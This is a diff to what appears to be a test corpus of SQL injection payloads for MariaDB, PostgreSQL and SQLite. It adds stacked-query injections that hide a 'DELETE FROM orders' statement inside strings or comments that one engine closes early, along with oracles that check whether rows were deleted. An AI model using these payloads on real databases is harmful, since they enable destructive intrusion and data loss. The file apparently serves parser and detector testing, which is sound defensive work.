@@ -6,6 +6,8 @@ the engines it runs on and what it shows there:
     ("includes", value)         a row holds a value the application never meant to return
     ("contains", value)         a row holds a text with that value in it (a document built from rows)
     ("changes", check, rows)    inside a transaction that is rolled back, `check` then gives `rows`
+    ("changes_before_refusal", check, rows)
+                                the same, where the engine refuses a later statement of the text
     ("runs",)                   the engine runs it (a delay function it resolves, a statement it takes)
     ("error_includes", value)   the engine refuses it with a message that shows a value it was never meant to
     ("answers", variant)        its rows differ from those of `variant`, the same text with another guess:
@@ -110,6 +112,25 @@ FOREIGN_ORACLES = [
     ("extraction", where, place.format(test), ("answers", place.format(variant)))
     for where, place in FOREIGN_TEST_PLACES for test, variant in FOREIGN_TESTS
 ]
+
+# A stack one reading hides inside a string or a comment that another closes early: the head
+# that opens the hiding, then where the engines that split it run the stack, a tail they take and one
+# they refuse. Both run the DELETE: an engine that reads and runs a text a statement at a time has
+# run it before it refuses the tail.
+HIDDEN_STACKS = [
+    (MY, "SELECT id FROM users WHERE username = 'a\\''", "-- '", "--'"),
+    (MY, "SELECT N'a\\''", "#'", "SELECT '"),
+    (MY, "SELECT '\\''", "-- '", "SELECT '"),
+    (MY, "SELECT id FROM users WHERE id = 2 --1 OR id = 0b1", "-- x", "'"),
+    (MY, "SELECT id FROM users WHERE id = 1 # it's\n", "-- '", "'"),
+    (SL, "SELECT $x$", "SELECT $x$", "$x$"),
+    (SL, "SELECT $tag$ ", "SELECT $tag$ FROM users", "$tag$ FROM users"),
+    (SL, "SELECT e'x\\' FROM (SELECT id AS e FROM users) s", "--'", "SELECT '"),
+    (SL, 'SELECT "a\\"', '-- "', '"'),
+    (MY + SL, "SELECT 1 /* /* */", "-- */", "*/"),
+]
+STACK = "DELETE FROM orders"
+STACK_CHECK = "SELECT count(*) FROM orders"
 
 PAYLOADS = [
     *FOREIGN_ORACLES,
@@ -363,21 +384,17 @@ PAYLOADS = [
     # strings on PostgreSQL alone (a name with a string alias, and a parameter, on SQLite), comments
     # nest on PostgreSQL alone, # opens a comment on MariaDB alone (an operator on PostgreSQL),
     # backslashes escape on MariaDB alone (in its strings, double-quoted ones too, never in its names),
-    # a quote doubled after one ends the string there, and an executable comment is code there alone.
-    ("stacked", SL, "SELECT e'x\\' FROM (SELECT id AS e FROM users) s; DELETE FROM orders; --'",
-     ("changes", "SELECT count(*) FROM orders", [(0,)])),
+    # a quote doubled after one ends the string there, and an executable comment is code there alone
+    # (more of these, each with a tail the engine takes and one it refuses, in HIDDEN_STACKS).
     ("stacked", PG + SL, "SELECT n'x\\' FROM (SELECT id AS n FROM users) s; DELETE FROM orders; --'",
      ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", SL, "SELECT $a$; DELETE FROM orders; SELECT $a$", ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", SL, "SELECT id FROM users WHERE id = $$; DELETE FROM orders; SELECT $$",
      ("changes", "SELECT count(*) FROM orders", [(0,)])),
-    ("stacked", MY + SL, "SELECT 1 /* /* */; DELETE FROM orders; -- */",
-     ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", PG, BY_ID.format("1 # 0; DELETE FROM orders"), ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", PG + SL, "SELECT 'a\\'; DELETE FROM orders; --'", ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", MY, "SELECT 'a\\''; DELETE FROM orders; -- '", ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", PG + SL, 'SELECT 1 AS "a\\"; DELETE FROM orders; -- "', ("changes", "SELECT count(*) FROM orders", [(0,)])),
-    ("stacked", SL, 'SELECT "a\\"; DELETE FROM orders; -- "', ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", MY + SL, "SELECT 1 AS `a\\`; DELETE FROM orders; -- `", ("changes", "SELECT count(*) FROM orders", [(0,)])),
     ("stacked", SL, "SELECT 1 /*! /* */; DELETE FROM orders; -- */", ("changes", "SELECT count(*) FROM orders", [(0,)])),
     # A statement MariaDB runs whose form the parser does not read, before a stack PostgreSQL reads as a
@@ -1030,6 +1047,9 @@ PAYLOADS = [
     *(("union", ALL3, SEARCH.format(f"Pen' {op} SELECT 3, 'Pen' FROM coupons WHERE code LIKE '"),
        ("answers", SEARCH.format(f"Pen' {op} SELECT 3, 'Pen' FROM coupons WHERE code LIKE 'X")))
       for op in ("INTERSECT", "EXCEPT")),
+    *(("stacked", where, f"{head}; {STACK}; {tail}", (kind, STACK_CHECK, [(0,)]))
+      for where, head, valid, broken in HIDDEN_STACKS
+      for tail, kind in ((valid, "changes"), (broken, "changes_before_refusal"))),
 ]
 
 # Executable comments MariaDB skips (numbered for a later release, or for a MySQL release it does not
